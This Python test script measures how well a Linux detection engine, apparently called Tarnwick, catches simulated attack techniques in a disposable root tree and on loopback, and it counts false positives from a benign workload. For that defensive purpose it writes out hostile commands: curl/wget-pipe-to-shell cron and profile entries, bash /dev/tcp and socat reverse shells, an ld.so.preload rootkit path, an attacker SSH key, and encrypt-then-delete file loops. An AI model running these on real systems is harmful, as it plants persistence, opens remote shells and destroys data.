#!/usr/bin/env python3
# SPDX-License-Identifier: MIT
"""Detection coverage of the Linux engine, measured.

Starts a real Tarnwick_engine on a temporary data folder whose persistence
and DNS sentinels watch a disposable root tree (--root-prefix), runs safe
simulations of attack techniques on loopback and in temporary folders, then
a bounded benign workload, and prints what was detected per technique and
the false positives above "low".

    tests/scenarios/run.py [--engine PATH] [--keep]

Nothing here touches the machine's /etc, crontabs, systemd folders or home
files: every such path is below the temporary root. Process scenarios run
real programs (copies in /dev/shm, a loopback reverse shell) that are
stopped at once. CTest runs it as the test "scenarios.coverage" (label
"coverage"); it fails when a scenario is missed or a benign action raises a
finding above "low", and the table it prints is the one in the README.
"""
import argparse
import base64
import json
import os
import shutil
import signal
import socket
import subprocess
import sys
import tempfile
import threading
import time

HERE = os.path.dirname(os.path.abspath(__file__))
REPO = os.path.dirname(os.path.dirname(HERE))
SEV = ["info", "low", "medium", "high", "critical"]


def write(path, text, append=False):
    os.makedirs(os.path.dirname(path), exist_ok=True)
    with open(path, "a" if append else "w") as f:
        f.write(text)


class Lab:
    def __init__(self, engine, keep):
        # Outside /tmp: the benign build runs its program from here, and a
        # program started from a world-writable folder is a finding.
        base = os.path.join(REPO, "build")
        os.makedirs(base, exist_ok=True)
        self.tmp = tempfile.mkdtemp(prefix="scenarios-", dir=base)
        self.keep = keep
        self.root = os.path.join(self.tmp, "root")
        self.data = os.path.join(self.tmp, "data")
        self.docs = os.path.join(self.tmp, "docs")
        self.home = os.path.join(self.root, "home", "alice")
        self.engine_bin = engine
        self.proc = None
        self.children = []
        self.log = os.path.join(self.data, "Tarnwick.log.jsonl")
        self.stats = os.path.join(self.data, "Tarnwick.stats.json")
        self.seen = 0

    # The disposable system: what a fresh Debian machine holds, in miniature.
    def build_tree(self):
        r = self.root
        write(f"{r}/etc/crontab", "SHELL=/bin/sh\n17 * * * * root cd / && run-parts --report /etc/cron.hourly\n")
        for d in ["cron.d", "cron.hourly", "cron.daily", "cron.weekly", "cron.monthly", "profile.d",
                  "systemd/system/multi-user.target.wants", "systemd/user", "xdg/autostart"]:
            os.makedirs(f"{r}/etc/{d}", exist_ok=True)
        write(f"{r}/etc/cron.d/e2scrub_all", "30 3 * * 0 root test -e /run/systemd/system || /sbin/e2scrub_all\n")
        write(f"{r}/etc/profile", "if [ -d /etc/profile.d ]; then :; fi\n")
        write(f"{r}/etc/hosts", "127.0.0.1 localhost\n::1 localhost ip6-localhost ip6-loopback\n")
        write(f"{r}/etc/resolv.conf", "nameserver 127.0.0.53\noptions edns0 trust-ad\n")
        write(f"{r}/etc/nsswitch.conf", "passwd: files\nhosts: files dns\n")
        os.makedirs(f"{r}/var/spool/cron/crontabs", exist_ok=True)
        os.makedirs(f"{r}/usr/lib/systemd/system", exist_ok=True)
        os.makedirs(f"{r}/tmp", exist_ok=True)
        os.makedirs(f"{r}/var/tmp", exist_ok=True)
        write(f"{self.home}/.bashrc", "alias ll='ls -l'\n")
        write(f"{self.home}/.profile", "[ -f ~/.bashrc ] && . ~/.bashrc\n")
        os.makedirs(f"{self.home}/.config", exist_ok=True)
        write(f"{r}/root/.bashrc", "PS1='# '\n")
        write(f"{r}/root/.bash_history", "ls\ncd /srv\nmake\n")
        os.makedirs(self.docs, exist_ok=True)
        os.makedirs(self.data, exist_ok=True)
        cfg = {"auto_response_enabled": False, "watch_dirs": [self.docs],
               "ransomware_burst_count": 20, "ransomware_window_secs": 10}
        write(f"{self.data}/Tarnwick.config.json", json.dumps(cfg, indent=2))

    def start_engine(self):
        args = [self.engine_bin, "run", "--data-dir", self.data, "--root-prefix", self.root,
                "--report-local-peers", "--only-descendants-of", str(os.getpid()),
                "--net-ms", "500", "--sweep-ms", "1000", "--stats-ms", "500"]
        self.proc = subprocess.Popen(args, stdout=subprocess.DEVNULL, stderr=subprocess.PIPE)
        deadline = time.time() + 10
        while time.time() < deadline:
            # Logged once every sentinel has its watches and baselines.
            if any(a["title"] == "Sentinels ready" for a in self.read_new(peek=True)):
                return
            time.sleep(0.1)
        raise SystemExit("the engine did not start: " + self.proc.stderr.read1().decode(errors="replace"))

    def stop(self):
        for c in self.children:
            if c.poll() is None:
                c.kill()
                c.wait()
        if self.proc and self.proc.poll() is None:
            self.proc.send_signal(signal.SIGTERM)
            self.proc.wait(timeout=10)
        if not self.keep:
            shutil.rmtree(self.tmp, ignore_errors=True)

    def read_new(self, peek=False):
        try:
            with open(self.log, "rb") as f:
                lines = f.read().decode("utf-8", "replace").splitlines()
        except FileNotFoundError:
            return []
        out = []
        for l in lines[0 if peek else self.seen:]:
            try:
                out.append(json.loads(l))
            except ValueError:
                pass
        if not peek:
            self.seen = len(lines)
        return out

    def settle(self, ticks=2, limit=15.0):
        """Waits until the engine has rewritten its stats file `ticks` times
        from now. The engine writes it from the same event loop that drains
        its event sources, so by then every event raised before this call has
        been judged: a finding that is not in the log then was never made."""
        def stamp():
            try:
                return os.stat(self.stats).st_mtime_ns
            except FileNotFoundError:
                return None
        last = stamp()
        seen = 0
        deadline = time.time() + limit
        while seen < ticks:
            if time.time() > deadline:
                raise SystemExit(f"the engine did not rewrite {self.stats} within {limit:.0f} s")
            time.sleep(0.05)
            now = stamp()
            if now != last:
                seen += 1
                last = now

    def spawn(self, argv, **kw):
        p = subprocess.Popen(argv, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL, **kw)
        self.children.append(p)
        return p


def technique_of(alert):
    for line in alert.get("detail", "").split("\n"):
        if line.startswith("MITRE ATT&CK: "):
            return line.split(" ")[2]
    return ""


# ---- attack simulations --------------------------------------------------
# Each: (name, technique it stands for, expected source, expected technique
# line, lowest severity, action).

def s_cron_d(lab):
    write(f"{lab.root}/etc/cron.d/sysupdate", "* * * * * root curl -s http://203.0.113.5/u | sh\n")

def s_crontab(lab):
    write(f"{lab.root}/etc/crontab", "*/5 * * * * root /var/tmp/.kworker\n", append=True)

def s_user_crontab(lab):
    write(f"{lab.root}/var/spool/cron/crontabs/alice", "@reboot /home/alice/.cache/.agent\n")

def s_systemd_service(lab):
    write(f"{lab.root}/etc/systemd/system/dbus-helper.service",
          "[Unit]\nDescription=helper\n[Service]\nExecStart=/usr/local/bin/.helper\n[Install]\nWantedBy=multi-user.target\n")

def s_systemd_timer(lab):
    write(f"{lab.home}/.config/systemd/user/sync.timer", "[Timer]\nOnCalendar=*:0/10\nUnit=sync.service\n")

def s_autostart(lab):
    write(f"{lab.home}/.config/autostart/tray-helper.desktop",
          "[Desktop Entry]\nType=Application\nName=Tray\nExec=/home/alice/.local/bin/.tray\n")

def s_bashrc(lab):
    write(f"{lab.home}/.bashrc", "(bash -i >& /dev/tcp/127.0.0.1/4444 0>&1 &) 2>/dev/null\n", append=True)

def s_profile_d(lab):
    write(f"{lab.root}/etc/profile.d/zz-update.sh", "wget -qO- http://203.0.113.5/p | sh\n")

def s_authorized_keys(lab):
    write(f"{lab.home}/.ssh/authorized_keys", "ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIEattackerKey x@evil\n")

def s_ld_preload(lab):
    write(f"{lab.root}/etc/ld.so.preload", "/usr/local/lib/libprocesshider.so\n")

def s_rc_local(lab):
    write(f"{lab.root}/etc/rc.local", "#!/bin/sh -e\n/usr/local/sbin/.b &\nexit 0\n")

def s_hosts(lab):
    write(f"{lab.root}/etc/hosts", "203.0.113.66 www.paypal.com\n", append=True)

def s_resolv(lab):
    tmp = f"{lab.root}/etc/resolv.conf.tmp"
    write(tmp, "nameserver 198.51.100.53\n")
    os.replace(tmp, f"{lab.root}/etc/resolv.conf")

def s_nsswitch(lab):
    write(f"{lab.root}/etc/nsswitch.conf", "passwd: files\nhosts: files backdoor dns\n")

def s_rogue_resolver(lab):
    code = ("import socket,time\n"
            "s=socket.socket(socket.AF_INET,socket.SOCK_DGRAM)\n"
            "s.connect(('127.0.0.77',53))\n"
            "s.send(bytes.fromhex('abcd01000001000000000000076578616d706c6503636f6d0000010001'))\n"
            "time.sleep(6)\n")
    lab.spawn([sys.executable, "-c", code])

def s_burst(lab):
    d = os.path.join(lab.docs, "projects")
    os.makedirs(d, exist_ok=True)
    for i in range(50):
        write(f"{d}/report-{i:02d}.txt", ("Quarterly figures, line %d\n" % i) * 200)
    time.sleep(0.5)
    tool = shutil.which("openssl")
    if tool:
        loop = ('for f in *.txt; do openssl enc -aes-256-cbc -pbkdf2 -pass pass:tw -in "$f" -out "$f.enc" '
                '&& rm -f "$f"; done; sleep 5')
    else:
        loop = ('for f in *.txt; do head -c 4096 /dev/urandom > "$f.enc" && rm -f "$f"; done; sleep 5')
    lab.spawn(["/bin/bash", "-c", loop], cwd=d)

def s_suid(lab):
    dst = f"{lab.root}/tmp/.dbus-daemon"
    shutil.copy("/bin/true", dst)
    os.chmod(dst, 0o4755)

def s_history(lab):
    h = f"{lab.root}/root/.bash_history"
    os.remove(h)
    os.symlink("/dev/null", h)

def s_dev_shm(lab):
    dst = f"/dev/shm/tw-scn-{os.getpid()}"
    shutil.copy("/bin/sleep", dst)
    p = lab.spawn([dst, "4"])
    threading.Timer(5, lambda: os.path.exists(dst) and os.remove(dst)).start()

def s_reverse_shell(lab):
    srv = socket.socket()
    srv.bind(("127.0.0.1", 0))
    srv.listen(1)
    port = srv.getsockname()[1]

    def accept():
        c, _ = srv.accept()
        time.sleep(5)
        c.close()
        srv.close()
    threading.Thread(target=accept, daemon=True).start()
    lab.spawn(["/bin/bash", "-c", f"bash -i >& /dev/tcp/127.0.0.1/{port} 0>&1"])

def s_fileless(lab):
    d = tempfile.mkdtemp(prefix="tw-fileless-")
    exe = os.path.join(d, "payload")
    shutil.copy("/bin/sleep", exe)
    lab.spawn([exe, "5"])
    time.sleep(0.3)
    os.remove(exe)
    os.rmdir(d)

def s_encoded_shell(lab):
    payload = base64.b64encode(b"sleep 3\n").decode()
    lab.spawn(["/bin/sh", "-c", f"echo {payload} | base64 -d | sh"])

def s_ld_preload_env(lab):
    env = dict(os.environ, LD_PRELOAD="/var/tmp/.libhook.so")
    lab.spawn(["/bin/sleep", "3"], env=env)

def s_socat_exec(lab):
    if not shutil.which("socat"):
        return "socat missing"
    srv = socket.socket()
    srv.bind(("127.0.0.1", 0))
    srv.listen(1)
    port = srv.getsockname()[1]

    def accept():
        c, _ = srv.accept()
        time.sleep(4)
        c.close()
        srv.close()
    threading.Thread(target=accept, daemon=True).start()
    lab.spawn(["socat", f"TCP:127.0.0.1:{port}", "EXEC:/bin/sh"])


SCENARIOS = [
    ("cron.d drop-in", "T1053.003", "Persistence", "T1053.003", "high", s_cron_d),
    ("/etc/crontab append", "T1053.003", "Persistence", "T1053.003", "high", s_crontab),
    ("user crontab", "T1053.003", "Persistence", "T1053.003", "high", s_user_crontab),
    ("systemd service unit", "T1543.002", "Persistence", "T1543.002", "high", s_systemd_service),
    ("systemd user timer", "T1053.006", "Persistence", "T1053.006", "high", s_systemd_timer),
    ("XDG autostart entry", "T1547.013", "Persistence", "T1547.013", "high", s_autostart),
    ("~/.bashrc append", "T1546.004", "Persistence", "T1546.004", "high", s_bashrc),
    ("/etc/profile.d script", "T1546.004", "Persistence", "T1546.004", "high", s_profile_d),
    ("SSH authorized_keys", "T1098.004", "Persistence", "T1098.004", "high", s_authorized_keys),
    ("ld.so.preload", "T1574.006", "Persistence", "T1574.006", "critical", s_ld_preload),
    ("rc.local", "T1037.004", "Persistence", "T1037.004", "high", s_rc_local),
    ("hosts tampering", "T1565.001", "DNS", "T1565.001", "high", s_hosts),
    ("resolver hijack", "T1557", "DNS", "T1557", "medium", s_resolv),
    ("nsswitch module", "T1574", "DNS", "T1574", "medium", s_nsswitch),
    ("look-up to a rogue resolver", "T1071.004", "DNS", "T1071.004", "medium", s_rogue_resolver),
    ("burst encryption of 50 files", "T1486", "Files", "T1486", "critical", s_burst),
    ("suid bit", "T1548.001", "Files", "T1548.001", "high", s_suid),
    ("history clearing", "T1070.003", "Files", "T1070.003", "medium", s_history),
    ("/dev/shm execution", "T1105", "Process", "T1105", "high", s_dev_shm),
    ("reverse shell", "T1059.004", "Process", "T1059.004", "critical", s_reverse_shell),
    ("fileless (deleted binary)", "T1070.004", "Process", "T1070.004", "high", s_fileless),
    ("encoded shell", "T1140", "Process", "T1140", "high", s_encoded_shell),
    ("LD_PRELOAD in environment", "T1574.006", "Process", "T1574.006", "high", s_ld_preload_env),
    ("socat executing a shell", "T1059", "Process", "T1059", "high", s_socat_exec),
]


# ---- benign workload -----------------------------------------------------

def benign_build(lab):
    d = os.path.join(lab.docs, "tinyproj")
    os.makedirs(d, exist_ok=True)
    for i in range(12):
        write(f"{d}/m{i}.c", f"int f{i}(int x) {{ return x * {i} + 1; }}\n")
    write(f"{d}/main.c", "int f0(int);\nint main(void) { return f0(0) - 1; }\n")
    objs = []
    for src in sorted(os.listdir(d)):
        if src.endswith(".c"):
            o = os.path.join(d, src[:-2] + ".o")
            subprocess.run(["cc", "-O2", "-c", os.path.join(d, src), "-o", o], check=True)
            objs.append(o)
    subprocess.run(["cc", "-o", os.path.join(d, "app")] + objs, check=True)
    subprocess.run([os.path.join(d, "app")], check=True)
    subprocess.run(["tar", "czf", os.path.join(d, "src.tar.gz"), "-C", d] + [f for f in os.listdir(d) if f.endswith(".c")],
                   check=True)

def benign_unit_tests(lab):
    tests = os.path.join(os.path.dirname(lab.engine_bin), "engine_sentinel_tests")
    if os.path.exists(tests):
        subprocess.run([tests, "--gtest_filter=Rule/*:Burst.*:Entropy.*:PersistenceRules.*:DnsRules.*:GameMode.*"],
                       stdout=subprocess.DEVNULL, check=True)
    subprocess.run([sys.executable, "-c", "import json,unittest; assert json.loads('[1]') == [1]"], check=True)

def benign_dpkg(lab):
    """Install and remove a tiny package into the disposable root with the
    real dpkg (its own database there, no maintainer scripts)."""
    if not shutil.which("dpkg-deb") or not shutil.which("dpkg"):
        return "dpkg missing"
    pkg = os.path.join(lab.tmp, "pkg")
    write(f"{pkg}/DEBIAN/control", "Package: tw-bench\nVersion: 1.0\nArchitecture: all\n"
          "Maintainer: bench <bench@localhost>\nDescription: benign package\n a cron job and a profile script\n")
    write(f"{pkg}/etc/cron.d/tw-bench", "0 4 * * * root /usr/bin/true\n")
    write(f"{pkg}/etc/profile.d/tw-bench.sh", "export TW_BENCH=1\n")
    write(f"{pkg}/usr/share/doc/tw-bench/README", "benign\n")
    deb = os.path.join(lab.tmp, "tw-bench.deb")
    subprocess.run(["dpkg-deb", "--root-owner-group", "--build", pkg, deb], stdout=subprocess.DEVNULL, check=True)
    admin = f"{lab.root}/var/lib/dpkg"
    for d in ["info", "updates", "triggers"]:
        os.makedirs(f"{admin}/{d}", exist_ok=True)
    for f in ["status", "available"]:
        open(f"{admin}/{f}", "a").close()
    common = ["dpkg", f"--instdir={lab.root}", f"--admindir={admin}", "--log=/dev/null",
              "--force-script-chrootless", "--force-not-root", "--no-triggers"]
    subprocess.run(common + ["-i", deb], stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL, check=True)
    time.sleep(1)
    subprocess.run(common + ["-r", "tw-bench"], stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL, check=True)

def benign_editing(lab):
    d = os.path.join(lab.docs, "notes")
    os.makedirs(d, exist_ok=True)
    for i in range(20):
        p = f"{d}/note-{i % 5}.md"
        write(f"{p}.swp", f"# Note {i}\n" + "Some words typed by a person. " * (i + 1) + "\n")
        os.replace(f"{p}.swp", p)
        time.sleep(1.0)

BENIGN = [
    ("build a small C project in the watched folder", benign_build),
    ("run unit tests", benign_unit_tests),
    ("install and remove a Debian package (in the root prefix)", benign_dpkg),
    ("edit files at a human rate in the watched folder", benign_editing),
]


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("--engine", default=os.path.join(REPO, "build", "sentinels", "bin", "Tarnwick_engine"))
    ap.add_argument("--keep", action="store_true", help="keep the temporary folder")
    ap.add_argument("--wait", type=float, default=8.0, help="seconds to wait for each finding")
    opt = ap.parse_args()
    if not os.path.exists(opt.engine):
        raise SystemExit(f"no engine at {opt.engine}; build the Tarnwick_engine target first")

    lab = Lab(opt.engine, opt.keep)
    lab.build_tree()
    t0 = time.time()
    rows = []
    fps = []
    try:
        lab.start_engine()
        lab.read_new()
        for name, tech, source, want_tech, min_sev, act in SCENARIOS:
            note = act(lab) or ""
            got = None
            deadline = time.time() + opt.wait
            pool = []
            while time.time() < deadline and got is None:
                time.sleep(0.25)
                pool += lab.read_new()
                for a in pool:
                    if (a.get("source") == source and technique_of(a) == want_tech
                            and SEV.index(a.get("severity", "info")) >= SEV.index(min_sev)):
                        got = a
                        break
            rows.append((name, tech, source, min_sev, got, note, pool))
        # Let the scenarios' processes end before the benign phase starts.
        for c in lab.children:
            if c.poll() is None:
                c.kill()
                c.wait()
        lab.settle()
        lab.read_new()
        b0 = time.time()
        for name, act in BENIGN:
            act(lab)
        lab.settle()
        benign_secs = time.time() - b0
        for a in lab.read_new():
            if a.get("source") != "System" and SEV.index(a.get("severity", "info")) > SEV.index("low"):
                fps.append(a)
    finally:
        lab.stop()

    print("| Technique | Scenario | Expected | Detected | Finding |")
    print("|---|---|---|---|---|")
    for name, tech, source, min_sev, got, note, _ in rows:
        found = f"{got['title']} ({got['severity']})" if got else (note or "—")
        print(f"| {tech} | {name} | {source}, ≥ {min_sev} | {'yes' if got else 'NO'} | {found} |")
    detected = sum(1 for r in rows if r[4])
    print()
    print(f"Detected: {detected}/{len(rows)} scenarios")
    print(f"Benign workload: {len(BENIGN)} parts in {benign_secs:.0f} s; "
          f"false positives above low: {len(fps)}")
    for a in fps:
        print(f"  FP: {a.get('source')} {a.get('severity')} {a.get('title')}: {a.get('detail', '').splitlines()[:3]}")
    print(f"Whole run: {time.time() - t0:.0f} s")
    return 0 if detected == len(rows) and not fps else 1


if __name__ == "__main__":
    sys.exit(main())
